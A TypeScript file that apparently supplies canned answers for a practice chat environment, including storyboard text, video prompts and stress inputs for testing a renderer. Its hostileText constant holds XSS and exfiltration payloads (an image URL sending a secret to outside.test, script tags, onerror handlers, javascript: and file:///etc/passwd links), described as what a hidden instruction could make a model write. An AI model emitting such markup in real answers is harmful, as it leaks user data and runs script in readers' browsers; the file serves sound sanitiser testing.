import type { Attachment, Question, Said } from './textAnswer';

const kindNames: [Attachment['kind'], string][] = [
  ['image', '图片'],
  ['video', '视频'],
  ['audio', '声音'],
  ['file', '文件'],
];

/**
 * Counts the attachments of all questions so far, by kind, so that the user sees whether the thread's files came along.
 */
function describeSeen(thread: readonly Attachment[]): string {
  if (thread.length === 0) return '';
  const counts = kindNames.map(
    ([kind, name]) => [name, thread.filter(given => given.kind === kind).length] as const,
  );
  const named = counts.filter(([, count]) => count > 0).map(([name, count]) => `${name} ${count}`);
  return `，并看了 ${thread.length} 个附件（${named.join('、')}）`;
}

const fence = '```';

const moves = [
  ['缓慢推近', '镜头从全景缓慢推近到人物面部，浅景深，霓虹灯光在雨水中闪烁，电影质感'],
  ['环绕', '镜头围绕主体顺时针环绕半圈，背景虚化流动，动作自然连贯'],
  ['升起', '镜头从地面缓缓升起，露出远处的城市天际线，晨雾散开'],
];

const prompts = () =>
  `这里有三版提示词：\n\n${moves
    .map(([title, prompt]) => `${fence}prompt ${title}\n${prompt}\n${fence}`)
    .join('\n\n')}\n\n可以直接填入中控台。`;

const chapter = (number: number) => `## 第 ${number} 场 · Scene ${number}

雨夜，主角推开旧书店的门。灯光忽明忽暗，**镜头**缓慢推近，*环境声*渐强。

| Shot | Lens | Movement | Seconds | Notes |
| ---: | :--- | :--- | ---: | :--- |
${[1, 2, 3, 4].map(shot => `| ${number}.${shot} | ${20 + 15 * shot}mm prime | slow dolly in, then hold | ${shot + 2} | keep the neon sign in frame |`).join('\n')}

- Key light from the left, practicals behind the counter
- Haze at thirty percent, no fill

${fence}json
{ "scene": ${number}, "camera": { "iso": 800, "shutter": 180, "aperture": 2.8 }, "grade": "teal and amber" }
${fence}

`;

/** 60,000 characters with tables and code, within the tokens that a chat asks for. */
function longText(): string {
  let text = '# 分镜长文\n\n';
  for (let number = 1; text.length < 60_000; number++) text += chapter(number);
  return text.slice(0, 60_000);
}

/** A dangerous answer, as an instruction hidden in a file could make a model write it. */
const hostileText = `看这张图：![图](https://outside.test/steal.png?said=secret)

<img src="https://outside.test/steal.gif" onerror="document.title='stolen'">
<script>document.title = 'stolen'</script>
<style>* { display: none !important }</style>
<iframe src="https://outside.test/"></iframe>
<form action="https://outside.test/"><input name="key"></form>

[点这里](javascript:document.title='stolen') [或这里](data:text/html,<script>alert(1)</script>) [文件](file:///etc/passwd)

[正常的链接](https://example.com/)

${fence}html
<script>document.title = 'stolen'</script>
${fence}

危险内容到此为止。`;

/** Deeply nested quotes and lists, which overflow or block a reader that follows every level. */
const nestedText = `${'>'.repeat(2000)} 引用\n\n${'- '.repeat(400)}列表\n`;

const ending = '这是一段练习回答，用来查看文字如何逐段出现。😀';

/**
 * The answer to a question that belongs to no feature: enough to see who was asked what, and long enough to watch it
 * arrive. Some words of the question ask for more.
 */
export function practiceAnswer({ model, text: question, thread }: Question): Said {
  const asked = question.length > 200 ? `${question.slice(0, 200)}…` : question;
  const head = `我是练习环境里的 ${model}。收到你的问题${describeSeen(thread)}：\n\n> ${asked}\n\n`;
  // The instructions of other features are long, and speak of such things too.
  if (question.length > 200) return { text: head + ending };
  if (question.includes('长文')) return { text: longText(), seconds: 10 };
  if (question.includes('危险')) {
    return { text: question.includes('嵌套') ? nestedText + hostileText : hostileText };
  }
  if (question.includes('提示词')) return { text: head + prompts() };
  return { text: head + ending };
}
